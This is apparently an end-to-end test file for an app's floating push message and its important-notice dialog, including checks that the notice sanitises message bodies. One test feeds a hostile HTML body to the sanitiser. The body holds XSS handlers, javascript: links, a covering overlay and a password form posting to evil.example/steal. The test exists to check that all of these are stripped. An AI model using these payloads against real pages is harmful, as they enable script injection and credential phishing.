// The floating message and the important notice through the real host, client and demo server:
// a push-style message on the front window, replaced by a newer one and routed on a tap; the
// notice that loads a message, shows it sanitised and closes only once its tick is set.
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import type { HostTestHandle } from '../../host/test-handle';
import { inPage, openWindows, pageFrame, useBrowser } from './support';

declare const window: Window & { __host: HostTestHandle; __log: string[]; __hacked?: unknown };

const browser = useBrowser();

/** The launched app with every permission granted, once `main` has opened the frames of its start. */
async function launch(): Promise<Page> {
  const page = await browser.launchMain('', { grantPermissions: true });
  await mainSettled(page);
  return page;
}

/** Waits until the main window has opened the frames of its start, so that later frames lie above them. */
async function mainSettled(page: Page): Promise<void> {
  let before = '';
  for (;;) {
    const now = JSON.stringify(await frameNames(page, 'main'));
    if (now === before) return;
    before = now;
    await new Promise((done) => setTimeout(done, 400));
  }
}

/** Fires "openFloatMsg" from the root window to the window the push handling aims at (`topPage`). */
async function pushToTop(page: Page, record: Record<string, unknown>): Promise<string> {
  const top = await inPage(page, 'main', (app) => (app.getStorage('stackCache') as { topPage: string }).topPage);
  await inPage(page, 'root', (app, _log, [win, param]: [string, Record<string, unknown>]) => void app.fire({ event: 'openFloatMsg', win, param }), [top, record] as const);
  return top;
}

const frameNames = async (page: Page, win: string): Promise<string[]> =>
  (await openWindows(page)).find((w) => w.name === win)?.frames.map((frame) => frame.name) ?? [];

const toasts = (page: Page): Promise<unknown[]> =>
  page.evaluate(() => window.__host.dialogs().filter((dialog) => dialog.kind === 'toast').map((dialog) => dialog.options));

describe('the floating message', () => {
  it('appears on the front window, is replaced by a newer one, and routes the newer one on a tap', async () => {
    const page = await launch();
    const top = await pushToTop(page, { title: '订单消息', content: '您的订单已发货', msg: { id: 3, code: 1, ext: {} } });
    expect(top).toBe('main');
    const bar = await pageFrame(page, 'main', 'floatMsg');
    await bar.waitForSelector('#bar.shown');
    expect([await bar.textContent('#title'), await bar.textContent('#content')]).toEqual(['订单消息', '您的订单已发货']);

    await pushToTop(page, { title: '', content: '您有一张新优惠券', msg: { id: 7, code: 1, ext: { order_id: '' } } });
    await bar.waitForFunction(() => document.getElementById('content')?.textContent === '您有一张新优惠券');
    await bar.waitForSelector('#bar.shown');
    expect(await bar.textContent('#title')).toBe('');
    expect((await frameNames(page, 'main')).filter((name) => name === 'floatMsg')).toHaveLength(1);

    await bar.click('#bar');
    await page.waitForFunction(() => window.__host.windows().some((w) => w.name.startsWith('msgInfo-')));
    const opened = (await openWindows(page)).find((w) => w.name.startsWith('msgInfo-'));
    expect(opened?.pageParam).toMatchObject({ msgId: 7 });
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'floatMsg'));
    expect(await inPage(page, 'main', (app) => app.openFloatMsg._isOpen)).toBe(false);
  });

  it('goes away by itself, and a message without content shows the format toast on every page', async () => {
    const page = await launch();
    await inPage(page, 'main', (app, log) => app.openFloatMsg('标题', '很快就走', () => log('tapped')));
    await pageFrame(page, 'main', 'floatMsg');
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'floatMsg'), undefined, { timeout: 10_000 });
    expect(await inPage(page, 'main', (app) => app.openFloatMsg._isOpen)).toBe(false);

    await inPage(page, 'main', (app) => app.openFloatMsg('标题', ''));
    await page.waitForFunction(() => window.__host.dialogs().some((dialog) => dialog.options.msg === '消息弹出格式有误！'));
    expect(await toasts(page)).toContainEqual(expect.objectContaining({ msg: '消息弹出格式有误！', duration: 1200, global: true }));
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'floatMsg'));
    expect(await inPage(page, 'main', (app) => app.openFloatMsg._isOpen)).toBe(false);
    expect(await page.evaluate(() => window.__log)).toEqual([]);
  });
});

describe('the important notice', () => {
  async function signedIn(): Promise<Page> {
    const page = await launch();
    await inPage(page, 'main', (app) => void app.setStorage('user', { token: 'demo-customer-token', member_id: '1001' }));
    return page;
  }

  it('shows the message over the window and closes only by "确定" once "我已阅读重要通知" is ticked', async () => {
    const page = await signedIn();
    await pushToTop(page, { title: '重要通知', content: '请查看', msg: { id: 1, code: 8, ext: {} } });
    const notice = await pageFrame(page, 'main', 'important');
    await notice.waitForSelector('#notice:not([hidden])');
    expect(await notice.textContent('#title')).toBe('重要通知：清关资料更新');
    expect((await frameNames(page, 'main')).at(-1)).toBe('important');
    const rect = (await openWindows(page))[1]?.frames.find((frame) => frame.name === 'important')?.rect;
    const size = await (await pageFrame(page, 'main')).evaluate(() => ({ w: innerWidth, h: innerHeight }));
    expect(rect).toEqual({ x: 0, y: 0, ...size });

    // The wide picture is scaled to the panel's width.
    const widths = await notice.evaluate(() => {
      const picture = document.querySelector('#body img') as HTMLImageElement;
      return [Math.round(picture.getBoundingClientRect().width), Math.round((document.getElementById('body') as HTMLElement).getBoundingClientRect().width)];
    });
    expect(widths[0]).toBe(widths[1]);

    const isOpen = async () => (await frameNames(page, 'main')).includes('important');
    // "确定" reads as disabled while the tick is unset; a tap on it must still do nothing.
    const tapOk = () => notice.click('#ok', { force: true });
    await tapOk();
    await notice.click('.notice', { position: { x: 5, y: 5 } });
    await notice.click('#tick');
    await notice.click('#tick');
    await tapOk();
    expect(await isOpen()).toBe(true);
    await notice.click('#tick');
    expect(await notice.getAttribute('#tick', 'aria-checked')).toBe('true');
    await notice.click('#ok');
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'important'));
  });

  it('shows a body only after sanitising it', async () => {
    const page = await signedIn();
    await inPage(page, 'main', (app) => app.adaptMsg(2, 8, {}));
    const notice = await pageFrame(page, 'main', 'important');
    await notice.waitForSelector('#notice:not([hidden])');
    await notice.click('#body a');
    const body = await notice.evaluate(() => {
      const element = document.getElementById('body') as HTMLElement;
      return {
        scripts: element.querySelectorAll('script').length,
        handlers: [...element.querySelectorAll('*')].filter((node) => [...node.attributes].some((attribute) => attribute.name.startsWith('on'))).length,
        link: element.querySelector('a')?.getAttribute('href') ?? null,
        text: element.textContent,
        address: location.pathname,
      };
    });
    expect(body).toEqual({ scripts: 0, handlers: 0, link: null, text: '本周六凌晨系统维护。查看详情', address: '/client/screens/tool/important.html' });
    expect(await page.evaluate(() => window.__hacked)).toBeUndefined();
    expect(await notice.evaluate(() => (window as Window & { __hacked?: unknown }).__hacked)).toBeUndefined();
  });

  it('keeps only reading markup of a hostile body, and its own controls stay reachable above it', async () => {
    const page = await signedIn();
    const body = [
      '<style>.notice-foot, #tick, #ok { display: none !important }</style>',
      '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">覆盖</div>',
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password" placeholder="请输入密码">',
      '<textarea name="note"></textarea><select name="pick"><option>1</option></select><button type="submit">提交</button></form>',
      '<p id="ok" class="go-page" data-param=\'{"url":"car"}\' onclick="parent.__hacked=1" aria-label="x">正文</p>',
      '<img src="/no-such.png" onerror="parent.__hacked=1" alt="图">',
      '<svg onload="parent.__hacked=1"><a href="javascript:parent.__hacked=1">矢量</a></svg>',
      '<a href="javascript:parent.__hacked=1">坏链接</a><a href="https://shop.example/?act=goods&goods_id=7">好链接</a>',
      '<h3>标题</h3><ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table>',
    ].join('');
    await page.route('**/index.php?act=member_message&op=detail', (route) =>
      route.fulfill({ json: { code: 200, datas: { message_info: { message_title: '维护通知', message_body: body } } } }),
    );
    await inPage(page, 'main', (app) => app.adaptMsg(5, 8, {}));
    const notice = await pageFrame(page, 'main', 'important');
    await notice.waitForSelector('#notice:not([hidden])');
    const shown = await notice.evaluate(() => {
      const element = document.getElementById('body') as HTMLElement;
      const all = [...element.querySelectorAll('*')];
      return {
        removed: element.querySelectorAll('style, form, input, textarea, select, button, svg, script').length,
        attributes: [...new Set(all.flatMap((node) => [...node.attributes].map((attribute) => attribute.name)))].sort(),
        kept: all.map((node) => node.tagName.toLowerCase()).filter((tag) => ['h3', 'ol', 'li', 'table', 'td', 'img', 'a'].includes(tag)),
        links: [...element.querySelectorAll('a')].map((link) => link.getAttribute('href')),
        text: element.textContent,
      };
    });
    expect(shown).toEqual({
      removed: 0,
      attributes: ['alt', 'class', 'data-param', 'href', 'src', 'style'],
      kept: ['img', 'a', 'a', 'h3', 'ol', 'li', 'table', 'td'],
      links: [null, 'https://shop.example/?act=goods&goods_id=7'],
      text: '覆盖正文坏链接好链接标题一格',
    });
    // What lies at the middle of the tick row and of "确定" is that control itself, not the body's cover.
    const onTop = await notice.evaluate(() =>
      ['tick', 'ok'].map((id) => {
        const box = document.getElementById(id)!.getBoundingClientRect();
        return document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)?.closest('#tick, #ok')?.id;
      }),
    );
    expect(onTop).toEqual(['tick', 'ok']);
    await notice.click('#tick');
    await notice.click('#ok');
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'important'));
    expect(await page.evaluate(() => window.__hacked)).toBeUndefined();
  });

  it.each([
    ["another member's message", 4],
    ['an unknown message', 999],
  ])('closes its frame when the message cannot be shown: %s', async (_, id) => {
    const page = await signedIn();
    await pushToTop(page, { title: '重要通知', content: '请查看', msg: { id, code: 8, ext: {} } });
    await page.waitForFunction(() => window.__host.dialogs().some((dialog) => dialog.options.msg === '消息不存在'));
    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'important'));
    // Nothing is left over the window: what lies at its middle is one of its own pages again.
    const onTop = await page.evaluate(() => {
      const own = document.querySelector('iframe[data-win="main"][data-frame=""]') as HTMLElement;
      const box = own.getBoundingClientRect();
      const element = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      return [element?.getAttribute('data-win'), element?.getAttribute('data-frame')];
    });
    expect(onTop[0]).toBe('main');
    expect(onTop[1]).not.toBe('important');
  });
});
